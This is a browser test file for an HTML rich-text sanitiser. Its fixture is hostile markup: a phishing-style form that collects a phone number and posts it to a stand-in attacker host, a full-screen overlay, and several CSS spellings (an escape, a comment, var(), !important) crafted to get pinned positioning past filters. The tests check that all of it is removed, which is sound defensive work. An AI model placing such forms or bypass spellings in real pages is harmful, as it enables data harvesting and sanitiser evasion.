/*
 * Tests the rich-text sanitiser inside Chromium with one sample of unwanted markup. `beforeAll`
 * bundles the module into a single script, `page` serves it on a made-up origin, and `sanitized`
 * runs it there on the sample. One test puts the result into a document and measures computed
 * styles; the other compares the output with and without a content security policy.
 */
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { Browser, Page } from 'playwright-core';
import { build, type Rollup } from 'vite';
import { CHROMIUM, launch } from './harness';

// The sanitiser needs a real HTML parser and a real style engine: it runs in
// Chromium here, bundled on its own.
const HOSTILE = `
<p style="color: rgb(255, 0, 0); font-size: 15px">门诊简介</p>
<form action="https://evil.example/collect" method="post">
  <p>填写手机号领取奖励</p>
  <input name="phone" placeholder="手机号">
  <input type="hidden" name="t" value="x">
  <select name="city"><option>北京市</option></select>
  <textarea name="note">留言内容</textarea>
  <button type="submit">立即领取</button>
</form>
<button formaction="https://evil.example/collect">领取</button>
<div id="overlay" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:9999;background:#fff">活动</div>
<div style="position: sticky; top: 0">吸顶</div>
<div style="POSITION: -webkit-sticky">吸顶</div>
<div style="position:/**/fixed">注释</div>
<div style="position: f\\69xed">转义</div>
<div style="--p: fixed; position: var(--p)">变量</div>
<div style="position: fixed !important; color: rgb(0, 0, 255)">重要</div>
<div class="van-overlay">借用样式</div>
<style>.dv-rich-box { position: fixed; inset: 0 }</style>
<div id="kept" style="position: relative; left: 2px">保留</div>
`;

/**
 * Handed to the page as an argument, because functions run through `evaluate` cannot see this
 * module's constants. `style` is listed as well, since a style sheet in the content could restyle
 * the page around it.
 */
const CONTROLS = 'form, input, button, select, option, textarea, style';

describe.skipIf(!CHROMIUM)('the rich-text sanitiser in the browser', () => {
  let browser: Browser;
  let bundle: string;

  // `write: false` keeps the bundle in memory. The `iife` format with a name puts the module's
  // exports on the global `dvRichText`, where `sanitized` finds them.
  beforeAll(async () => {
    const out = (await build({
      configFile: false,
      logLevel: 'silent',
      build: {
        write: false,
        minify: false,
        lib: { entry: 'common/richtext.ts', formats: ['iife'], name: 'dvRichText' },
      },
    })) as Rollup.RollupOutput | Rollup.RollupOutput[];
    // Vite may return one output or an array of them, so both shapes are reduced to the code of
    // the first chunk.
    bundle = (Array.isArray(out) ? out[0] : out).output[0].code;
    browser = await launch();
  });
  // If the build or the launch failed, `browser` is still undefined; the `?.` keeps this hook from
  // adding an error of its own.
  afterAll(async () => {
    await browser?.close();
  });

  /** A page of its own origin with the sanitiser loaded, under `csp` when given. */
  async function page(csp?: string): Promise<Page> {
    const p = await browser.newPage();
    // Set up before `goto`, so that requests to this host are answered here and never reach the
    // network. The sanitiser is loaded from its own path and not written inline, since `script-src
    // 'self'` would block an inline script.
    await p.route('http://rich.test/**', (r) =>
      new URL(r.request().url()).pathname === '/rich.js'
        ? r.fulfill({ contentType: 'text/javascript', body: bundle })
        : r.fulfill({
            contentType: 'text/html',
            headers: csp ? { 'content-security-policy': csp } : {},
            body: '<!doctype html><html><head><script src="/rich.js"></script></head><body></body></html>',
          }),
    );
    await p.goto('http://rich.test/');
    return p;
  }

  const sanitized = (p: Page) =>
    p.evaluate(
      (html) =>
        (window as unknown as { dvRichText: { sanitize(h: string, origin: string): string } }).dvRichText.sanitize(
          html,
          '',
        ),
      HOSTILE,
    );

  it('drops the form, its controls and every pinned box; text and other inline styles stay', async () => {
    const p = await page();
    const html = await sanitized(p);
    const seen = await p.evaluate(
      ([html, controls]) => {
        // The box must be attached to the document, as computed styles are empty for detached
        // elements. Its class is the one the sample's style element targets: had that element
        // survived, the box would be fixed, not static.
        const box = document.createElement('div');
        box.className = 'dv-rich-box';
        box.innerHTML = html;
        document.body.append(box);
        // The computed position is checked, not the markup, so every spelling counts as what the
        // browser makes of it. The sample's `f\69xed`, for instance, is read as `fixed`, because
        // `\69` is the CSS escape for the letter i.
        const all = [...box.querySelectorAll<HTMLElement>('*')];
        const styleOf = (sel: string) => getComputedStyle(box.querySelector(sel) as Element);
        return {
          controls: box.querySelectorAll(controls).length,
          pinned: all.filter((e) => /fixed|sticky/.test(getComputedStyle(e).position)).map((e) => e.outerHTML),
          classes: all.filter((e) => e.hasAttribute('class')).length,
          text: box.textContent ?? '',
          firstColour: styleOf('p').color,
          firstSize: styleOf('p').fontSize,
          overlayWidth: styleOf('#overlay').width,
          viewport: `${innerWidth}px`,
          kept: [styleOf('#kept').position, styleOf('#kept').left],
          boxPosition: getComputedStyle(box).position,
        };
      },
      [html, CONTROLS] as const,
    );
    // the overlay keeps its other declarations: only the pinning went
    expect(seen.overlayWidth).toBe(seen.viewport);
    expect(seen).toMatchObject({
      controls: 0,
      pinned: [],
      classes: 0,
      firstColour: 'rgb(255, 0, 0)',
      firstSize: '15px',
      kept: ['relative', '2px'],
      boxPosition: 'static',
    });
    expect(seen.text).toContain('填写手机号领取奖励');
    // Text inside a control goes together with the control, while the paragraph that merely stood
    // in the form is kept.
    for (const gone of ['立即领取', '留言内容', '北京市']) expect(seen.text).not.toContain(gone);
    expect(html).not.toContain('evil.example');
    await p.close();
  });

  it('works from the markup alone: under a CSP that blocks inline styles it gives the same HTML', async () => {
    // The strict policy has no `'unsafe-inline'`, so the browser ignores style attributes there. A
    // sanitiser that judged by applied styles would miss the pinned boxes on that page, and the
    // two results would differ.
    const open = await page();
    const strict = await page("default-src 'self'; script-src 'self'; style-src 'self'");
    expect(await sanitized(strict)).toBe(await sanitized(open));
    await open.close();
    await strict.close();
  });
});
